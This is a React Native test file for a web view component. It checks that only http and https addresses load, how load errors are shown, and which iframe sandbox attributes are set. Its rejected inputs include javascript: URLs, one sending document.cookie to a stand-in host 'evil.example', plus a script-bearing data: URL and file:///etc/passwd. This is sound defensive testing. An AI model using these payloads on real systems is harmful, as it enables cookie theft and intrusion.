import { fireEvent, render, screen } from '@testing-library/react-native';
import { WebPage } from '../../src/platform/WebPage';
import { loadableWebAddress, REFUSED_ADDRESS_MESSAGE, FAILED_PAGE_MESSAGE } from '../../src/platform/webPage/address';
import { frameSandbox } from '../../src/platform/webPage/frame';
import { player } from '../../src/ui/theme';

// What the native side sends: a synthetic event around the payload.
const nativeEventOf = (nativeEvent: object) => ({ nativeEvent, persist: () => undefined, isDefaultPrevented: () => false });

const webViews = () => screen.UNSAFE_root.findAll((node) => node.type === ('RNCWebView' as never));

describe('which addresses a web view may load', () => {
  it.each([
    ['https://videos.example/watch?v=1', 'https://videos.example/watch?v=1'],
    ['HTTP://Videos.Example', 'http://videos.example/'],
    ['  https://videos.example/a b  ', 'https://videos.example/a%20b'],
    ['javascript:alert(document.cookie)', null],
    [' JavaScript:alert(1)', null],
    ['java\tscript:alert(1)', null],
    ['\njavascript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['file:///etc/passwd', null],
    ['intent://scan#Intent;end', null],
    ['about:blank', null],
    ['/media/talks/small-habits.html', null],
    ['//videos.example/watch', null],
    ['', null],
  ])('%j → %j', (address, loadable) => {
    expect(loadableWebAddress(address)).toBe(loadable);
  });
});

describe('the web view', () => {
  afterEach(() => jest.restoreAllMocks());

  it('never hands a non-http address to the web view: it says so in the player and logs it', () => {
    const logged = jest.spyOn(console, 'error').mockImplementation(() => undefined);
    render(<WebPage address="javascript:fetch('//evil.example/?'+document.cookie)" title="Video player" palette={player} />);
    expect(webViews()).toHaveLength(0);
    expect(screen.getByText(REFUSED_ADDRESS_MESSAGE)).toBeTruthy();
    expect(logged).toHaveBeenCalledTimes(1);
    expect(logged.mock.calls[0][0]).toMatch(/^Refused a web page that is not http or https: javascript:/);
  });

  it('loads an http address with full-screen playback', () => {
    render(<WebPage address="https://videos.example/watch?v=1" title="Video player" palette={player} />);
    const [view] = webViews();
    expect(view.props.source).toEqual({ uri: 'https://videos.example/watch?v=1' });
    expect(view.props.allowsFullscreenVideo).toBe(true);
    expect(view.props.allowsInlineMediaPlayback).toBe(true);
    expect(screen.getByLabelText('Video player')).toBeTruthy();
  });

  it.each([
    ['loadingError', { code: -1009, description: 'The Internet connection appears to be offline.', url: 'https://videos.example/' }],
    ['httpError', { statusCode: 404, description: 'Not Found', url: 'https://videos.example/' }],
  ])('shows a short message in the player when the page fails (%s)', (event, nativeEvent) => {
    const logged = jest.spyOn(console, 'error').mockImplementation(() => undefined);
    render(<WebPage address="https://videos.example/" title="Video player" palette={player} />);
    fireEvent(webViews()[0], event, nativeEventOf(nativeEvent));
    expect(webViews()).toHaveLength(0);
    expect(screen.getByText(FAILED_PAGE_MESSAGE)).toBeTruthy();
    expect(logged.mock.calls[0][0]).toMatch(/^Error loading web page: /);
  });
});

describe('the web frame sandbox', () => {
  it.each([
    ['a page of the app origin gets no origin of its own', 'http://127.0.0.1:8787/media/a.html', 'allow-scripts allow-presentation'],
    ['another port is another origin', 'http://127.0.0.1:9000/a.html', 'allow-scripts allow-presentation allow-same-origin'],
    ['a video site keeps its own origin', 'https://videos.example/embed/1', 'allow-scripts allow-presentation allow-same-origin'],
  ])('%s', (_, address, sandbox) => {
    expect(frameSandbox(address, 'http://127.0.0.1:8787')).toBe(sandbox);
  });
});
